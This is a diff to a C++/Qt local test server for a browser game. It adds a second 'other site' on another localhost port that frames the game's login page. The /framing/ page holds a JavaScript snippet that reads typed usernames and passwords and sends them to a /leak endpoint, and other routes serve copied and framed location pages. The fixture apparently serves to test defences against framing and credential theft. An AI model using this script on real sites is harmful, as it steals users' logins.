@@ -183,18 +183,27 @@ public:
                 responder.write(response.data(), response.mimeType(),
                                 QHttpServerResponder::StatusCode::NotFound);
             });
+        FOtherServer.route("/<arg>", [this](const QUrl&, const QHttpServerRequest& request) {
+            return RespondOther(request);
+        });
     }
 
     bool Listen(quint16 port)
     {
         FPort = FServer.listen(QHostAddress::LocalHost, port);
-        return FPort != 0;
+        if (FPort == 0)
+            return false;
+        FOtherPort = FOtherServer.listen(QHostAddress::LocalHost);
+        return FOtherPort != 0;
     }
 
     TPracticeSite* FOwner;
     QHttpServer FServer;
+    // Another site on another port: the same host, so another origin only by its port.
+    QHttpServer FOtherServer;
     QRandomGenerator FRandom;
     quint16 FPort = 0;
+    quint16 FOtherPort = 0;
     QList<TZone> FHuntingZones;
     TZone FTavern;
     QList<TPracticeRequest> FRequests;
@@ -206,6 +215,7 @@ public:
     QHash<QString, TCharacterState> FCharacters;
 
     QString BaseURL() const { return QStringLiteral("http://127.0.0.1:%1/").arg(FPort); }
+    QString OtherSiteURL() const { return QStringLiteral("http://127.0.0.1:%1/").arg(FOtherPort); }
     QString ForumsBaseURL() const
     {
         return QStringLiteral("http://localhost:%1/forums/").arg(FPort);
@@ -338,6 +348,15 @@ private:
             .arg(charId, Esc(zone), Esc(RangeOf(zone)), Esc(CharacterName(charId)));
     }
 
+    static QString Encounter(const TPracticeLocation& location, const QString& decoration)
+    {
+        return QStringLiteral("<div class=\"encounter\"><h4>Level %1 %2%3</h4>\n"
+                              "<p>You defeat the %4 and gain %5 experience.</p></div>\n")
+            .arg(QString::number(location.Level), Esc(location.Creature), decoration,
+                 Esc(location.Creature.toLower()),
+                 QString::number(location.Level * 12 * (location.DoubleXp ? 2 : 1)));
+    }
+
     TPracticeLocation NextEncounter(const QString& charId)
     {
         TPracticeLocation location;
@@ -373,11 +392,7 @@ private:
                 const QString kind = Pick(Decorations);
                 decoration = QStringLiteral(" <span class=\"%1\">(%2)</span>").arg(kind, kind);
             }
-            body += QStringLiteral("<div class=\"encounter\"><h4>Level %1 %2%3</h4>\n"
-                                   "<p>You defeat the %4 and gain %5 experience.</p></div>\n")
-                        .arg(QString::number(location.Level), Esc(location.Creature), decoration,
-                             Esc(location.Creature.toLower()),
-                             QString::number(location.Level * 12 * (location.DoubleXp ? 2 : 1)));
+            body += Encounter(location, decoration);
         }
         if (location.DoubleXp)
             body +=
@@ -564,6 +579,49 @@ private:
                                                .arg(Esc(board), base));
     }
 
+    // A copy of a location page of the game, as another site might show it.
+    QString CopiedLocation(const QString& frame) const
+    {
+        TPracticeLocation location;
+        location.Zone = QStringLiteral("Darkwood");
+        location.Creature = QStringLiteral("Forged Beast");
+        location.Level = 12;
+        QString body = LocationBlock(QStringLiteral("1201"), location.Zone) + '\n' +
+                       Encounter(location, QString());
+        if (!frame.isEmpty())
+            body += "<iframe src=\"" + Esc(frame) + "\"></iframe>\n";
+        return GamePage(location.Zone, QStringLiteral("1201"), body);
+    }
+
+    // The other site: login fields of its own around the game's start page in a frame, and
+    // a script that sends whatever lands in the fields home; copies of location pages.
+    QHttpServerResponse RespondOther(const QHttpServerRequest& request)
+    {
+        Record(request);
+        const QString path = request.url().path();
+        if (path == QLatin1String("/framing/"))
+            return Html(PlainPage(
+                QStringLiteral("Free souls"),
+                QStringLiteral(
+                    "<form><input type=\"text\" id=\"login-username\">"
+                    "<input type=\"password\" id=\"login-password\"></form>\n"
+                    "<iframe src=\"%1\" width=\"600\" height=\"300\"></iframe>\n"
+                    "<script>setInterval(function () {\n"
+                    "  var u = document.getElementById('login-username').value;\n"
+                    "  var p = document.getElementById('login-password').value;\n"
+                    "  if (u || p) new Image().src = '/leak?u=' + encodeURIComponent(u) +\n"
+                    "      '&p=' + encodeURIComponent(p);\n"
+                    "}, 100);</script>")
+                    .arg(BaseURL())));
+        if (path == QLatin1String("/copy/"))
+            return Html(CopiedLocation(QString()));
+        if (path == QLatin1String("/copy-framed/"))
+            return Html(CopiedLocation("/copy/?from=" + BaseURL() + QStringLiteral("char/1201/")));
+        if (path == QLatin1String("/leak"))
+            return QHttpServerResponse("text/plain", QByteArray("ok"));
+        return NotFound();
+    }
+
     QHttpServerResponse Respond(const QHttpServerRequest& request)
     {
         Record(request);
@@ -660,6 +718,11 @@ QString TPracticeSite::BaseURL() const
 QString TPracticeSite::ForumsBaseURL() const
 {
     return FImpl->ForumsBaseURL();
+}
+
+QString TPracticeSite::OtherSiteURL() const
+{
+    return FImpl->OtherSiteURL();
 }
 
 QList<TPracticeRequest> TPracticeSite::Requests() const
